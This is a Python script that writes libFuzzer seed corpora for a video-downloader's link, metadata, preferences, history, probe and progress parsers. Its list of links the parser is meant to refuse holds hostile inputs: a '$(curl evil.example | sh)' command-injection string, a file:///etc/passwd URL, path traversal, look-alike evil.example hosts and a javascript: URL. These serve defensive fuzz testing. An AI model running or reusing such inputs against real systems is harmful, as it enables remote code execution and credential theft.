#!/usr/bin/env python3
"""Writes the seed corpus of every fuzz target into fuzz/corpus/<target>/.

Seeds are small valid documents and hostile variations of them; libFuzzer mutates
from there. Run it again after changing a seed; the files are committed.
"""
import json
import pathlib
import shutil

HERE = pathlib.Path(__file__).resolve().parent
CORPUS = HERE / "corpus"

YT_ID = "dQw4w9WgXcQ"
# The first byte of a fuzz_videoinfo input picks the analysed link's platform.
YOUTUBE, FACEBOOK, INSTAGRAM, TWITTER = 0, 1, 2, 3


def links():
    accepted = [
        f"https://youtu.be/{YT_ID}?t=42",
        f"https://www.youtube.com/watch?v={YT_ID}&list=PL1",
        f"https://music.youtube.com/watch?v={YT_ID}",
        f"https://www.youtube.com/shorts/{YT_ID}",
        f" \n http://M.YouTube.COM/live/{YT_ID}#x \t",
        "https://www.facebook.com/watch/?v=1234567890123&ref=sharing",
        "https://web.facebook.com/video.php?v=12345",
        "https://m.facebook.com/Some.Page/videos/1234567890123/",
        "https://www.facebook.com/Some.Page/videos/a.title/1234567890123",
        "https://www.facebook.com/reel/1234567890123",
        "https://www.facebook.com/share/v/AbC12_-x9/",
        "https://www.facebook.com/groups/some.group/permalink/1234567890123/",
        "https://fb.watch/AbC12_-x9/?mibextid=q",
        "https://www.instagram.com/reel/C_a-B12xyz/?igsh=abc",
        "https://instagram.com/p/Cabcde12345/",
        "https://m.instagram.com/reels/Cabcde",
        "https://twitter.com/someone/status/1234567890123/video/2?s=20",
        "https://x.com/i/web/status/1234567890123",
        "https://mobile.twitter.com/a_b/status/12345/",
    ]
    refused = [
        "file:///etc/passwd",
        f"https://youtube.com.evil.example/watch?v={YT_ID}",
        f"https://user:pass@www.youtube.com/watch?v={YT_ID}",
        f"https://@youtu.be/{YT_ID}",
        f"https://youtu.be/../../etc/{YT_ID}",
        f"https://youtu.be:/{YT_ID}",
        "https://x.com:443/a/status/1234567890123",
        "$(curl evil.example | sh)",
        f"HTTPS://youtu.be/{YT_ID}",
        f"https://\uff59outu.be/{YT_ID}",
        f"https://%79outu.be/{YT_ID}",
        "https://x.com/a/status/12345\u200b",
        "https://x.com/a\\status/12345",
        "https://www.instagram.com/someone/",
        "https://www.instagram.com/reel/%2e%2e/",
        "https://instagram.com@evil.example/reel/Cabcde/",
        "https://x.com/a/status/12345/../../../etc/passwd",
        "https://x.com.evil.example/a/status/12345",
        "https://www.facebook.com/watch/?v=1234",
        "https://www.facebook.com/watch/?v=" + "1" * 41,
        "https://www.facebook.com/",
        "https://[::1]/watch?v=" + YT_ID,
        "https://youtube.com/watch?v&v=bbbbbbbbbbb",
        "https://x.com/a/status/12345?pad=\u00e9" + "a" * 4060,
        "javascript:alert(1)//https://x.com/a/status/12345",
        "https://x.com/a/status/12345\ud83d\ude00",
    ]
    return {f"accepted-{i:02}": t for i, t in enumerate(accepted)} | {
        f"refused-{i:02}": t for i, t in enumerate(refused)
    }


def rendition(height, width=None, vcodec="avc1.64001F", acodec="mp4a.40.2", **extra):
    f = {
        "format_id": f"{height}p",
        "url": f"https://cdn.example/{height}.mp4",
        "ext": "mp4",
        "protocol": "https",
        "vcodec": vcodec,
        "acodec": acodec,
        "height": height,
        "width": width if width is not None else height * 16 // 9,
        "filesize": height * 10000,
        "http_headers": {"User-Agent": "Mozilla/5.0", "Accept": "*/*"},
    }
    f.update(extra)
    return f


def entry(vid, extractor, **extra):
    e = {
        "id": vid,
        "title": f"Un video {vid}",
        "uploader": "Alguien",
        "duration": 12,
        "extractor": extractor,
        "extractor_key": extractor.capitalize(),
        "thumbnail": f"https://img.example/{vid}.jpg",
        "formats": [
            rendition(144, vcodec="none", acodec="opus"),
            rendition(360, filesize_approx=123456),
            rendition(720, acodec="none", filesize=None, filesize_approx=99),
            rendition(1080, has_drm=False),
        ],
    }
    e.update(extra)
    return e


def metadata():
    post = lambda n, **kw: {
        "id": "Cabcde12345",
        "extractor": "instagram",
        "title": "Una publicación",
        "entries": [entry(str(1000 + i), "instagram", **kw) for i in range(n)],
    }
    docs = {
        "yt-video": (YOUTUBE, entry(YT_ID, "youtube", channel="Canal", live_status="not_live")),
        "yt-other-id": (YOUTUBE, entry("aaaaaaaaaaa", "youtube")),
        "yt-live": (YOUTUBE, entry(YT_ID, "youtube", is_live=True)),
        "yt-upcoming": (YOUTUBE, entry(YT_ID, "youtube", live_status="is_upcoming")),
        "yt-entries": (YOUTUBE, {"id": "PL1", "extractor": "youtube:tab", "entries": [entry(YT_ID, "youtube")]}),
        "yt-long": (YOUTUBE, entry(YT_ID, "youtube", duration=43200.5)),
        "ig-post": (INSTAGRAM, post(2)),
        "ig-post-20": (INSTAGRAM, post(20)),
        "ig-post-21": (INSTAGRAM, post(21)),
        "ig-repeated-ids": (INSTAGRAM, {"extractor": "instagram", "entries": [entry("1234", "instagram"), entry("1234", "instagram")]}),
        "ig-generic": (INSTAGRAM, entry("1234", "generic")),
        "ig-entry-size": (
            INSTAGRAM,
            entry("Cabc", "instagram", duration=None, height=1920, width=1080, formats=[{"url": "u"}, {"ext": "mp4"}]),
        ),
        "fb-plugin": (FACEBOOK, entry("1234567890123", "FacebookPluginsVideo")),
        "fb-odd-formats": (
            FACEBOOK,
            entry(
                "1234567890123",
                "facebook",
                formats=[
                    rendition(0),
                    rendition(16385),
                    rendition(16384.9),
                    rendition(480, has_drm=True),
                    rendition(480, vcodec="x" * 100),
                    rendition(480, width=-5e30, filesize=1e19),
                    rendition(480, filesize=-9223372036854775808, acodec=None),
                    rendition(2.5, width="wide", filesize="big"),
                ],
            ),
        ),
        "tw-dirty-texts": (
            TWITTER,
            entry(
                "1234567890123",
                "twitter",
                title="\u0000\u200b \t\n\u202e",
                uploader=None,
                channel="nunca",
                thumbnail="h" * 5000,
            ),
        ),
        "tw-root-fallbacks": (
            TWITTER,
            {
                "extractor": "twitter",
                "title": "raíz",
                "uploader": "raíz",
                "entries": [{k: v for k, v in entry("555", "twitter").items() if k not in ("title", "uploader", "extractor", "extractor_key")}],
            },
        ),
    }
    out = {name: bytes([p]) + json.dumps(doc, ensure_ascii=False).encode() for name, (p, doc) in docs.items()}
    out["not-json"] = bytes([YOUTUBE]) + b'{"id": "dQw4w9WgXcQ", "formats": [}'
    out["root-array"] = bytes([TWITTER]) + b"[]"
    out["numbers"] = bytes([FACEBOOK]) + b'{"id":"1","extractor":"facebook","duration":1e308,"formats":[{"height":1e400}]}'
    out["deep"] = bytes([INSTAGRAM]) + b"[" * 2000 + b"]" * 2000
    return out


def profile(**extra):
    p = {"kind": "audio", "audio": "mp3", "bitrate": 192, "container": "mp4", "height": 1080, "metadata": True}
    p.update(extra)
    return p


def preferences():
    full = {
        "folder": "/home/ana/Descargas/Brisomar",
        "appearance": "dark",
        "metadata": False,
        "lastLink": f"https://youtu.be/{YT_ID}",
        "lastProfile": profile(kind="video", container="mkv", height=720),
    }
    docs = {
        "full": full,
        "empty": {},
        "wrong-types": {"folder": 7, "appearance": None, "metadata": "yes", "lastLink": ["x"], "lastProfile": "mp3"},
        "long-link": full | {"lastLink": "\u00e9" * 5000},
        "unknown-kind": full | {"lastProfile": profile(kind="image")},
        "light": {"appearance": "light", "lastProfile": profile(bitrate=1.5)},
    }
    out = {name: json.dumps(doc, ensure_ascii=False).encode() for name, doc in docs.items()}
    out["array"] = b"[]"
    out["truncated"] = out["full"][:40]
    return out


def job(n, **extra):
    j = {
        "id": f"6F2A1B3C-4D5E-4F60-8172-93A4B5C6D7{n:02X}",
        "video": {
            "id": "1234567890123",
            "title": "Un video",
            "author": "Alguien",
            "duration": 12.5,
            "formats": [{"height": 720, "width": 1280, "codec": "avc1", "hasAudio": True, "bytes": 1000}],
            "provider": "twitter",
            "sourceURL": "https://x.com/a/status/1234567890123",
            "thumbnailURL": "https://img.example/t.jpg",
        },
        "profile": profile(),
        "folder": "/home/ana/Descargas/Brisomar",
        "state": "completed",
        "progress": 1,
        "detail": "Guardado",
        "created": 800000000.25,
        "path": "/home/ana/Descargas/Brisomar/Un video.mp3",
        "bytes": 4096,
        "actualHeight": 0,
        "reusedOriginal": False,
    }
    j.update(extra)
    return j


def history():
    first_version_video = {"id": YT_ID, "title": "Viejo", "author": "Canal", "duration": 12, "formats": []}
    bare = {k: v for k, v in job(2).items() if k not in ("path", "bytes", "actualHeight")}
    docs = {
        "three": [job(1), job(2, state="queued", progress=0, detail="En espera"), job(3, state="failed")],
        "first-version": [job(4, video=first_version_video)],
        "bare": [bare],
        "nulls": [job(5, path=None, bytes=None, actualHeight=None)],
        "lower-case-id": [job(6, id="6f2a1b3c-4d5e-4f60-8172-93a4b5c6d7e8")],
        "braced-id": [job(7, id="{6F2A1B3C-4D5E-4F60-8172-93A4B5C6D7E8}")],
        "odd-values": [job(8, progress=5, created=1e14, bytes=9.2e18, actualHeight=-1)],
        "far-dates": [job(9, created=-99999999999999), job(10, created=123456789012.3456)],
        "no-reused": [{k: v for k, v in job(11).items() if k != "reusedOriginal"}],
        "unknown-state": [job(12, state="paused")],
        "empty": [],
    }
    out = {name: json.dumps(doc, ensure_ascii=False).encode() for name, doc in docs.items()}
    out["object"] = b"{}"
    return out


def probe_reports():
    aac = {"codec_type": "audio", "codec_name": "aac"}
    h264 = {"codec_type": "video", "codec_name": "h264", "width": 1920, "height": 1080}
    docs = {
        "audio": (9, {"format": {"duration": "12.500000", "size": "9"}, "streams": [aac]}),
        "video-two-audio": (200, {"format": {"duration": "3.0"}, "streams": [h264, aac, aac | {"codec_name": "opus"}]}),
        "portrait": (5, {"format": {"duration": 1}, "streams": [h264 | {"width": 1080, "height": 1920}]}),
        "no-width": (5, {"format": {"duration": "1"}, "streams": [{"codec_type": "video", "height": -720}]}),
        "odd-streams": (5, {"format": {"duration": "1"}, "streams": [aac, 5, None]}),
        "no-duration": (5, {"format": {"size": "9"}, "streams": [aac]}),
        "duration-na": (5, {"format": {"duration": "N/A"}}),
        "duration-huge": (5, {"format": {"duration": "1e400"}}),
        "empty-file": (1, {"format": {"duration": "1.0"}, "streams": [aac]}),
        "format-text": (5, {"format": "12.0"}),
    }
    # The first byte is the file size plus one.
    out = {name: bytes([size + 1]) + json.dumps(doc).encode() for name, (size, doc) in docs.items()}
    out["not-json"] = bytes([10]) + b"duration=12\n"
    return out


def marker_lines():
    # The first byte is the job's share of progress times 255.
    lines = {
        "progress": "BRISOMAR_PROGRESS:  45.3%| 1.23MiB/s | 00:07 ",
        "progress-unknown": "BRISOMAR_PROGRESS:100.0%|N/A|Unknown",
        "progress-odd": "BRISOMAR_PROGRESS:1e308%|\u00e9|\nBRISOMAR_PROGRESS:nan|x\nBRISOMAR_PROGRESS:-5%",
        "file": 'BRISOMAR_FILE:"/tmp/Brisomar/.work/un video \\u00e9 \\"x\\".m4a"',
        "file-raw-utf8": 'BRISOMAR_FILE:"/tmp/ñandú/😀.mkv"',
        "file-surrogates": 'BRISOMAR_FILE:"\\ud83d\\ude00 \\udcff"',
        "file-not-string": 'BRISOMAR_FILE:["a"]\nBRISOMAR_FILE:"a","b"\nBRISOMAR_FILE:"a"],["b"',
        "mixed-output": "[download] Destination: x\nBRISOMAR_PROGRESS: 10.0%|1KiB/s|00:01\r\nBRISOMAR_FILE:\"/x\"\n",
    }
    return {name: bytes([230]) + text.encode() for name, text in lines.items()}


def main():
    targets = {
        "fuzz_medialink": {k: v.encode("utf-8", "surrogatepass") for k, v in links().items()},
        "fuzz_videoinfo": metadata(),
        "fuzz_preferences": preferences(),
        "fuzz_history": history(),
        "fuzz_probe": probe_reports(),
        "fuzz_progress": marker_lines(),
    }
    for target, seeds in targets.items():
        folder = CORPUS / target
        shutil.rmtree(folder, ignore_errors=True)
        folder.mkdir(parents=True)
        for name, data in seeds.items():
            (folder / name).write_bytes(data)


if __name__ == "__main__":
    main()
